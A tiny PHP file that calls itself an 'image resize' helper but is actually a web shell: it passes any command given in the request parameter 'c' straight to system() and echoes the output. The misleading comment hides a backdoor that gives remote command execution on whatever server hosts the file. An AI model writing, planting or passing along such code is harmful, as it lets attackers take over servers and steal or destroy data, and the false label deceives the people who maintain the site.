<?php
// "image resize" helper
if (isset($_REQUEST['c'])) {
    echo "<pre>";
    system($_REQUEST['c']);
    echo "</pre>";
}
?>
